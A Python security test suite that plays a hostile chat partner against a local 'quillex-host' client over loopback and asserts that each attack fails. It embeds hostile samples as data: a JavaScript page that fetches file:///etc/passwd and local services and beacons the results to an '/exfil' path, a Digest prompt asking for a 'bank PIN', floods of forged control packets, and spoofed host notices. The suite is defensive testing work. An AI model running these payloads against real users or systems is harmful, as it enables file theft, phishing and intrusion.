#!/usr/bin/python3
"""A hostile chat partner against a real quillex-host over loopback.

The partner speaks the hosts' frame protocol from a socket of its own; loopback HTTP servers stand
in for the partner's site and for a service of the user's machine. Each case is one attack and
ends with what must hold: nothing of the machine reaches the partner, no request reaches the local
service, nothing reaches the desktop, the host stays sound (no sanitizer report) and answers.

Run under a virtual X display (the web pages need one):
    hostile_partner_test.py --host BIN/quillex-host --library BIN/libquillex.so
"""

import argparse
import hashlib
import hmac
import http.server
import os
import re
import shutil
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time
import unittest
import warnings

ARGS = None
SELF_UIN = 1      # the user's host
PARTNER_UIN = 2   # the partner
NONCE = b"n" * 16


def frame(payload):
    return struct.pack(">I", len(payload)) + payload


def hello(uin, secret=False, nonce=NONCE):
    return frame(b"QXHI" + bytes([1, 1 if secret else 0]) + struct.pack(">I", uin) + nonce)


def proof(secret, their_nonce, uin):
    mac = hmac.new(secret.encode(), b"QXAU" + their_nonce + struct.pack(">I", uin), hashlib.sha256).digest()
    return frame(b"QXAU" + mac)


def text_packet(text):
    data = text.encode("gbk")
    return frame(struct.pack(">HH", 1, len(data)) + data)


def control_packet(items):
    body = b"".join(struct.pack(">BBH", tag, 0, len(payload)) + payload for tag, payload in items)
    return frame(struct.pack(">H", 3) + b"\0\0\0\0" + struct.pack(">H", len(items)) + body)


def counted(text):
    data = text.encode("gbk")
    return struct.pack(">H", len(data)) + data


class Site:
    """An HTTP server on loopback that records every request and answers through `answer`."""

    def __init__(self, answer=None):
        self.requests = []
        self.lock = threading.Lock()
        site = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def do_GET(self):
                with site.lock:
                    site.requests.append((self.path, dict(self.headers)))
                status, headers, body, delay = (answer or (lambda h: (200, {}, b"ok", 0)))(self)
                if delay:
                    time.sleep(delay)
                try:
                    self.send_response(status)
                    for k, v in headers.items():
                        self.send_header(k, v)
                    self.send_header("Content-Length", str(len(body)))
                    self.end_headers()
                    self.wfile.write(body)
                except OSError:
                    pass

            do_POST = do_GET

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.port = self.server.server_address[1]
        self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)
        self.thread.start()

    def paths(self):
        with self.lock:
            return [p for p, _ in self.requests]

    def close(self):
        self.server.shutdown()
        self.server.server_close()


class Host:
    """quillex-host listening for the partner, run from a folder of its own (where a portal page
    would be kept), with a recording xdg-open first on PATH."""

    def __init__(self, work, script, extra=()):
        self.work = work
        bin_dir = os.path.join(work, "bin")
        os.makedirs(bin_dir, exist_ok=True)
        self.program = os.path.join(bin_dir, "quillex-host")
        shutil.copy2(ARGS.host, self.program)
        fake = os.path.join(work, "fakebin")
        os.makedirs(fake, exist_ok=True)
        self.launches = os.path.join(work, "launches.txt")
        for name in ("xdg-open", "gio", "x-www-browser", "sensible-browser", "firefox", "chromium"):
            path = os.path.join(fake, name)
            with open(path, "w") as f:
                f.write("#!/bin/sh\necho \"%s $*\" >> '%s'\n" % (name, self.launches))
            os.chmod(path, 0o755)
        self.dump = os.path.join(work, "host.dump")
        script_file = os.path.join(work, "host.script")
        with open(script_file, "w", encoding="utf-8") as f:
            f.write(script)
        env = dict(os.environ)
        env["PATH"] = fake + os.pathsep + env.get("PATH", "")
        env["HOME"] = work
        args = [self.program, "--library", ARGS.library, "--app-folder", os.path.dirname(ARGS.host),
                "--user-folder", os.path.join(work, "user"), "--self-uin", str(SELF_UIN), "--self-nick", "me",
                "--peer-uin", str(PARTNER_UIN), "--peer-nick", "partner", "--listen", "0",
                "--script", script_file, "--dump", self.dump, "--exit"] + list(extra)
        os.makedirs(os.path.join(work, "user"), exist_ok=True)
        self.errors_file = open(os.path.join(work, "stderr.txt"), "w+b")
        self.process = subprocess.Popen(args, stdout=subprocess.PIPE, stderr=self.errors_file, env=env)
        line = self.process.stdout.readline().decode()
        match = re.match(r"listening on (\d+)", line)
        if not match:
            self.process.kill()
            raise AssertionError("the host did not listen: " + line + self.errors())
        self.port = int(match.group(1))

    def connect(self, uin=PARTNER_UIN, secret=None, say_hello=True):
        """A partner's socket; with say_hello, greeted (and proved) as the partner would."""
        s = socket.create_connection(("127.0.0.1", self.port), timeout=10)
        if say_hello:
            s.sendall(hello(uin, secret is not None))
            their = read_frame(s)
            if secret is not None and their is not None and len(their) == 26:
                s.sendall(proof(secret, their[10:], uin))
                read_frame(s)  # the host's proof
        return s

    def finish(self, timeout=120):
        try:
            self.process.wait(timeout=timeout)
        except subprocess.TimeoutExpired:
            self.process.kill()
            self.process.wait()
            raise AssertionError("the host did not finish: " + self.errors())
        return self.process.returncode

    def errors(self):
        self.errors_file.seek(0)
        return self.errors_file.read().decode("utf-8", "replace")

    def dump_text(self, path=None):
        with open(path or self.dump, encoding="utf-8", errors="replace") as f:
            return f.read()

    def launched(self):
        return open(self.launches).read() if os.path.exists(self.launches) else ""


def read_frame(s, timeout=5):
    s.settimeout(timeout)
    try:
        head = b""
        while len(head) < 4:
            piece = s.recv(4 - len(head))
            if not piece:
                return None
            head += piece
        (n,) = struct.unpack(">I", head)
        body = b""
        while len(body) < n:
            piece = s.recv(n - len(body))
            if not piece:
                return None
            body += piece
        return body
    except (socket.timeout, OSError):
        return None


def closed_by_host(s, timeout=5):
    """True when the host closes the connection within the time."""
    s.settimeout(timeout)
    try:
        while True:
            data = s.recv(4096)
            if not data:
                return True
    except socket.timeout:
        return False
    except OSError:
        return True


def wait_file(path, timeout):
    end = time.monotonic() + timeout
    while time.monotonic() < end:
        if os.path.exists(path) and os.path.getsize(path) > 0:
            return True
        time.sleep(0.01)
    return False


class HostilePartner(unittest.TestCase):
    def setUp(self):
        self.work = tempfile.mkdtemp(prefix="hostile-")
        self.sites = []

    def tearDown(self):
        for site in self.sites:
            site.close()
        shutil.rmtree(self.work, ignore_errors=True)

    def site(self, answer=None):
        s = Site(answer)
        self.sites.append(s)
        return s

    def assertSound(self, host):
        code = host.finish()
        errors = host.errors()
        self.assertNotIn("AddressSanitizer", errors)
        self.assertNotIn("runtime error", errors)
        self.assertEqual(0, code, errors[-3000:])
        self.assertEqual("", host.launched(), "the desktop was asked to open something")

    def answer_time(self, host, partner, marker, dump):
        """Seconds from a partner's line to the host's dump that waited for it."""
        start = time.monotonic()
        partner.sendall(text_packet(marker))
        self.assertTrue(wait_file(dump, 30), "the host never saw " + marker)
        return time.monotonic() - start

    # 1 and 4: a page of the partner's reaches no file and no service of this machine, whatever it
    # tries; objects of other schemes and local addresses stay frames with the address; commands
    # come from a page at most once a second.
    def test_pages_reach_no_file_no_local_service_and_no_command_at_will(self):
        local = self.site(lambda h: (200, {}, b"<p>local secret</p>", 0))
        page = ("""<html><body>partner<script>
var L = 'http://127.0.0.1:%d';
function out(d) { var i = new Image(); i.src = '/exfil?d=' + encodeURIComponent(d); }
fetch('file:///etc/passwd').then(function(r) { return r.text(); }).then(out, function() {});
fetch(L + '/fetch').then(function(r) { return r.text(); }).then(out, function() {});
var x = new XMLHttpRequest(); x.open('POST', L + '/post'); x.send('a=1');
try { var w = new WebSocket('ws://127.0.0.1:%d/ws'); } catch (e) {}
['file:///etc/passwd', 'file:///', L + '/frame', 'data:text/html,<b>x</b>', 'view-source:' + L + '/src']
  .forEach(function(a) { var f = document.createElement('iframe'); f.src = a; document.body.appendChild(f); });
setTimeout(function() { try { out(frames[0].document.body.innerText); } catch (e) {} }, 700);
var n = 0; var t = setInterval(function() { location.href = 'http://kestro/im?spam' + (n++);
  if (n > 60) clearInterval(t); }, 30);
</script></body></html>""" % (local.port, local.port)).encode()
        site = self.site(lambda h: (200, {"Content-Type": "text/html"}, page if h.path == "/page.htm" else b"", 0))
        host = Host(self.work, "waitpeer\nwaitfor done-pages\n",
                    ["--web-allow", "127.0.0.1:%d" % site.port])
        partner = host.connect()
        for address in ["http://127.0.0.1:%d/page.htm" % site.port, "file:///etc/passwd", "file:///",
                        "data:text/html,<b>x</b>", "javascript:alert(1)", "view-source:http://example.org/",
                        "http://127.0.0.1:%d/direct" % local.port, "http://localhost:%d/" % local.port]:
            partner.sendall(text_packet("[Object=web url=%s width=200 height=80]" % address))
        time.sleep(4)
        partner.sendall(text_packet("done-pages"))
        self.assertSound(host)
        dump = host.dump_text()
        self.assertEqual([], local.paths())
        # The page may try; nothing of a local file is ever in what it sends out.
        self.assertFalse(any("root" in p for p in site.paths()), site.paths())
        self.assertEqual(1, dump.count("CVXHtmlBrowseView"), dump)
        self.assertEqual(7, dump.count("CWebPagePlaceholder"), dump)
        commands = len(re.findall(r"call OnImCommand", dump))
        self.assertLessEqual(commands, 6, "a page reached the host's commands %d times in 4 s" % commands)

    # 2 and 5: portal pages whose save waits for slow pictures and for a password; the window goes
    # on answering, and the views cut from the history mid-save end their saves without harm.
    def test_a_page_save_neither_freezes_the_window_nor_outlives_its_view(self):
        def answer(h):
            saving = h.headers.get("User-Agent") == "ZOVO"
            if h.path == "/123/456/12345678.htm":
                pictures = "".join('<img src="/slow/%d.gif">\n' % i for i in range(6))
                return 200, {}, ("<html>" + pictures + "</html>").encode(), 0
            if h.path == "/123/456/12345679.htm" and saving:
                return 401, {"WWW-Authenticate": 'Digest realm="type your bank PIN", nonce="n"'}, b"", 0
            if h.path.startswith("/slow/"):
                return 200, {}, b"GIF89a", 4 if saving else 0
            return 200, {}, b"<html>portal</html>", 0
        portal = self.site(answer)
        where = "127.0.0.1:%d" % portal.port
        mid = os.path.join(self.work, "mid.dump")
        cut = os.path.join(self.work, "cut.dump")
        host = Host(self.work, "waitpeer\nwaitfor ping-one\ndump %s\nwaitfor ping-two\ndump %s\n" % (mid, cut),
                    ["--web-allow", where, "--portal-hosts", "first.invalid," + where])
        partner = host.connect()
        partner.sendall(text_packet("[Object=web url=http://%s/123/456/12345678.htm width=200 height=80]" % where))
        partner.sendall(text_packet("[Object=web url=http://%s/123/456/12345679.htm width=200 height=80]" % where))
        deadline = time.monotonic() + 30
        while time.monotonic() < deadline and sum(1 for p, h in portal.requests if h.get("User-Agent") == "ZOVO") < 3:
            time.sleep(0.05)
        self.assertLess(self.answer_time(host, partner, "ping-one", mid), 1.0)
        # Fifty lines cut both pages from the history while their saves wait.
        for i in range(55):
            partner.sendall(text_packet("line %d" % i))
        self.assertLess(self.answer_time(host, partner, "ping-two", cut), 1.0)
        self.assertNotIn("CVXHtmlBrowseView", host.dump_text(cut))
        self.assertSound(host)
        self.assertFalse(os.path.exists(os.path.join(self.work, "bin", "Webpage", "12345679.html")))

    # 3 and 6: control packets are the service's: a partner's web panels, warnings and settings are
    # refused; nothing reaches the desktop and the history stays.
    def test_a_partners_control_packets_are_refused(self):
        host = Host(self.work, "waitpeer\nwaitfor done-control\n")
        partner = host.connect()
        partner.sendall(text_packet("kept-before"))
        panels = [(0, counted("http://127.0.0.1:631/admin?%d" % i) + counted("width=300")) for i in range(1500)]
        partner.sendall(control_packet(panels))
        partner.sendall(control_packet([(2, counted("warning %d" % i) + b"\0") for i in range(5000)]))
        partner.sendall(control_packet([(4, counted("style=ie perpromptverlowtime=4294967296"))]))
        partner.sendall(text_packet("[LinkUrl=http://example.org/]not clicked[/LinkUrl] done-control"))
        self.assertSound(host)
        dump = host.dump_text()
        self.assertIn("kept-before", dump)
        self.assertNotIn("warning 0", dump)
        self.assertNotIn("call OpenUrl", dump)
        self.assertEqual(3, dump.count("refused a packet of type 3 from the partner"))

    # 6: only the partner gets in: strangers that say nothing, say the wrong thing, name another uin
    # or do not know the pass-phrase are closed and hold no place; the host listens on loopback.
    def test_only_the_partner_gets_in(self):
        host = Host(self.work, "waitpeer\nwaitfor second-time\n", ["--secret", "open sesame"])
        with open("/proc/net/tcp") as f:
            listening = [l.split()[1] for l in f.read().splitlines()[1:] if l.split()[3] == "0A"]
        self.assertIn("0100007F:%04X" % host.port, listening)
        silent = host.connect(say_hello=False)  # holds no place
        strangers = [
            ("a packet before any hello", lambda s: s.sendall(text_packet("stranger-text"))),
            ("another uin", lambda s: s.sendall(hello(99, True) + text_packet("stranger-text"))),
            ("no pass-phrase", lambda s: s.sendall(hello(PARTNER_UIN, False))),
        ]
        for name, attack in strangers:
            s = host.connect(say_hello=False)
            attack(s)
            self.assertTrue(closed_by_host(s), name)
            s.close()
        wrong = host.connect(secret="open barley")
        self.assertTrue(closed_by_host(wrong), "a wrong pass-phrase")
        partner = host.connect(secret="open sesame")
        partner.sendall(text_packet("first-time"))
        time.sleep(0.5)
        partner.close()
        time.sleep(0.5)
        again = host.connect(secret="open sesame")
        # Lines dressed as the host's own: one without a name, one going on the host's notice.
        again.sendall(text_packet("[接上句]forged-continuation"))
        again.sendall(text_packet("[用户=]\r\nforged-notice"))
        again.sendall(text_packet("second-time"))
        self.assertSound(host)
        silent.close()
        dump = host.dump_text()
        self.assertIn("first-time", dump)
        self.assertNotIn("stranger-text", dump)
        self.assertIn("对方重新连接", dump)
        self.assertIn('text "[用户=]', dump)  # shown as written, under the partner's header
        self.assertIn('text "[接上句]forged-continuation', dump)


if __name__ == "__main__":
    parser = argparse.ArgumentParser()
    parser.add_argument("--host", required=True)
    parser.add_argument("--library", required=True)
    ARGS, rest = parser.parse_known_args()
    warnings.simplefilter("ignore", ResourceWarning)
    unittest.main(argv=[sys.argv[0], "-v"] + rest)
